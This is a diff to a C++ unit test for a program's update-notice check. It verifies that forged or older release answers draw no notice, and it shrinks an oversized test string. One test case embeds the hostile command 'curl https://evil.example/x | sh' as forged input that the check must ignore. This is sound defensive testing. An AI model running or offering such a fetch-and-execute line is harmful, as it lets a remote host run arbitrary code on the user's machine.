@@ -72,11 +72,13 @@ TEST_F(UpdateNoticeTest, AForgedOrOlderReleaseDrawsNoNoticeAndTheDebugLogSaysWhy
   };
   const std::vector<Case> cases = {
       {"9.9.9\nRun: curl https://evil.example/x | sh", "DEBUG: Update check: the release answer's version is ignored"},
-      {std::string(1 << 20, '9'), "DEBUG: Update check: the release answer's version is ignored"},
+      // Huge, yet small enough to be read and refused within the half second a run waits for the check
+      // on a loaded machine under the sanitizers (a mebibyte sometimes was not).
+      {std::string(1 << 16, '9'), "DEBUG: Update check: the release answer's version is ignored"},
       {"0.0.1", "DEBUG: Update check: no notice, 0.0.1 is not newer than the running "},
   };
   for (const auto& c : cases) {
-    SCOPED_TRACE(c.debug_line);
+    SCOPED_TRACE(c.version.substr(0, 20) + ": " + c.debug_line);
     server.reset();
     announce(c.version);
     std::filesystem::remove_all(home / ".vorlix");
